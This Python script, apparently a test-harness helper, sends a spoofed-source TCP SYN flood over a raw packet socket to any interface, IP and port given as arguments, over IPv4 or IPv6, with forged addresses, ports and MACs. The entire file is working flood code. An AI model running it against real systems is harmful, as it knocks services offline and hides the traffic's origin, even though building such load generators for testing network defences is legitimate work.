"""A SYN flood from forged sources, sent raw (AF_PACKET) on a link in the kernel's namespace:
python3 syn_flood.py IFACE DST_MAC DST_IP DST_PORT COUNT RATE [--sources FIRST N] [--src-mac MAC].
By default the sources are addresses of the link's /24 from .100 to .249 with changing ports and
MACs, so that each SYN opens a four-tuple of its own. --sources spreads them over N addresses
from FIRST on instead (in turn, one SYN each), and --src-mac sends every frame from one MAC, as
one host forging its sources would. A DST_IP with a colon floods over IPv6. Prints "flooding"
when it starts and "sent N in S s" at its end."""

import argparse
import ipaddress
import random
import socket
import struct
import time

from igmp_peer import checksum


def tcp_syn(src_ip, dst_ip, src_port, dst_port, rng, protocol_field):
    tcp = struct.pack("!HHIIBBHHH", src_port, dst_port, rng.getrandbits(32), 0, 5 << 4, 0x02, 64240, 0, 0)
    pseudo = src_ip + dst_ip + protocol_field(len(tcp))
    return tcp[:16] + struct.pack("!H", checksum(pseudo + tcp)) + tcp[18:]


def ipv4_packet(src_ip, dst_ip, src_port, dst_port, index, rng):
    tcp = tcp_syn(src_ip, dst_ip, src_port, dst_port, rng, lambda n: struct.pack("!BBH", 0, 6, n))
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(tcp), index & 0xFFFF, 0, 64, 6, 0, src_ip, dst_ip)
    return b"\x08\x00" + ip[:10] + struct.pack("!H", checksum(ip)) + ip[12:] + tcp


def ipv6_packet(src_ip, dst_ip, src_port, dst_port, index, rng):
    tcp = tcp_syn(src_ip, dst_ip, src_port, dst_port, rng, lambda n: struct.pack("!IxxxB", n, 6))
    return b"\x86\xdd" + struct.pack("!IHBB", 6 << 28, len(tcp), 6, 64) + src_ip + dst_ip + tcp


def source(args, dst_ip, index):
    """The forged source address of the index-th SYN, in bytes."""
    if args.sources:
        first, count = args.sources
        return (ipaddress.ip_address(first) + index % int(count)).packed
    return dst_ip[:3] + bytes([100 + index % 150])


def main():
    parser = argparse.ArgumentParser()
    for name in ("iface", "dst_mac", "dst_ip", "dst_port", "count", "rate"):
        parser.add_argument(name)
    parser.add_argument("--sources", nargs=2, metavar=("FIRST", "N"))
    parser.add_argument("--src-mac")
    args = parser.parse_args()
    dst_mac = bytes.fromhex(args.dst_mac.replace(":", ""))
    dst_ip = ipaddress.ip_address(args.dst_ip).packed
    packet = ipv6_packet if len(dst_ip) == 16 else ipv4_packet
    fixed_mac = bytes.fromhex(args.src_mac.replace(":", "")) if args.src_mac else None
    count, rate, dst_port = int(args.count), float(args.rate), int(args.dst_port)
    rng = random.Random(20260)
    frames = []
    for i in range(count):
        src_mac = fixed_mac or bytes([0x02, 0x5f, (i >> 16) & 0xFF, (i >> 8) & 0xFF, i & 0xFF, 0x01])
        src_port = 1024 + (i * 7919) % 60000
        frames.append(dst_mac + src_mac + packet(source(args, dst_ip, i), dst_ip, src_port, dst_port, i, rng))
    sock = socket.socket(socket.AF_PACKET, socket.SOCK_RAW)
    sock.bind((args.iface, 0))
    print("flooding", flush=True)
    started = time.monotonic()
    for i, frame in enumerate(frames):
        due = started + i / rate
        while time.monotonic() < due:
            pass
        sock.send(frame)
    print("sent %d in %.3f s" % (count, time.monotonic() - started), flush=True)


if __name__ == "__main__":
    main()
